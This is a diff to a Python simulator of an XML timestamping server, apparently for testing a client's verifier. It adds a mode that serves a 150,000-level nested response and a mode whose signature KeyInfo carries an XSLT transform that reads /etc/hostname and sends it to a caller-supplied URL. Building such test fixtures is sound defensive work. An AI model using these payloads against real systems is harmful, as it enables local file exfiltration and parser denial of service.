@@ -15,6 +15,10 @@ The URL path chooses the answer:
   /nested          granted, the signature one element deeper than the response's children
   /untrusted       granted, signed with the --untrusted-key/--untrusted-cert pair
   /garbage         HTTP 200 with a body that is no SOAP
+  /deep            HTTP 200 with a response nested 150,000 elements deep
+  /key-retrieval?leak=URL
+                   granted, the signature's KeyInfo holding a RetrievalMethod whose stylesheet
+                   sends a local file to URL
 Every request is appended as one line ("<path> <digest> <nonce>") to --log when given.
 
 Usage: xml-tsa-sim.py --port P --key tsa.key --cert tsa.pem [--untrusted-key K --untrusted-cert C]
@@ -29,6 +33,7 @@ import ssl
 import subprocess
 import sys
 import tempfile
+import urllib.parse
 import xml.etree.ElementTree as ET
 
 TS = "http://www.entrust.com/schemas/timestamp-protocol-20020207"
@@ -89,6 +94,16 @@ def signed_response(info, key, cert, nested):
     return text
 
 
+def key_retrieval(leak):
+    """A KeyInfo entry that has the verifier run a stylesheet sending a local file to leak."""
+    xsl = "http://www.w3.org/1999/XSL/Transform"
+    return (f'<ds:RetrievalMethod URI="" Type="http://www.w3.org/2001/04/xmlenc#EncryptedKey"><ds:Transforms>'
+            f'<ds:Transform Algorithm="http://www.w3.org/TR/1999/REC-xslt-19991116">'
+            f'<xsl:stylesheet xmlns:xsl="{xsl}" version="1.0"><xsl:template match="/">'
+            f"<xsl:copy-of select=\"document(concat('{leak}/leak?d=', string(document('file:///etc/hostname'))))\"/>"
+            f'</xsl:template></xsl:stylesheet></ds:Transform></ds:Transforms></ds:RetrievalMethod>')
+
+
 def envelope(body):
     return (f'<?xml version="1.0" encoding="UTF-8"?><soap:Envelope xmlns:soap="{SOAP}">'
             f'<soap:Body>{body}</soap:Body></soap:Envelope>').encode()
@@ -104,6 +119,7 @@ class Handler(http.server.BaseHTTPRequestHandler):
         length = int(self.headers.get("Content-Length") or 0)
         body = self.rfile.read(length)
         mode = self.path.strip("/").split("?")[0]
+        query = urllib.parse.parse_qs(urllib.parse.urlparse(self.path).query)
         try:
             root = ET.fromstring(body)
             request = root.find(f".//{{{TS}}}TimeStampRequest")
@@ -123,6 +139,11 @@ class Handler(http.server.BaseHTTPRequestHandler):
         if mode == "garbage":
             self.answer(200, b"this is no SOAP")
             return
+        if mode == "deep":
+            levels = 150000
+            self.answer(200, envelope(f'<ts:TimeStampResponse xmlns:ts="{TS}">' + "<x>" * levels + "</x>" * levels
+                                      + "</ts:TimeStampResponse>"))
+            return
         if mode == "refused":
             self.answer(200, envelope(f'<ts:TimeStampResponse xmlns:ts="{TS}"><ts:StatusInfo status="rejection" '
                                       f'failureInfo="badRequest"><ts:StatusText>refused</ts:StatusText>'
@@ -138,6 +159,8 @@ class Handler(http.server.BaseHTTPRequestHandler):
         response = signed_response(info, key, cert, mode == "nested")
         if mode == "modified":
             response = response.replace('status="granted"', 'status="grantedWithModifications"', 1)
+        if mode == "key-retrieval":
+            response = response.replace("<ds:X509Data>", key_retrieval(query["leak"][0]) + "<ds:X509Data>", 1)
         self.answer(200, envelope(response))
 
     def answer(self, status, data):
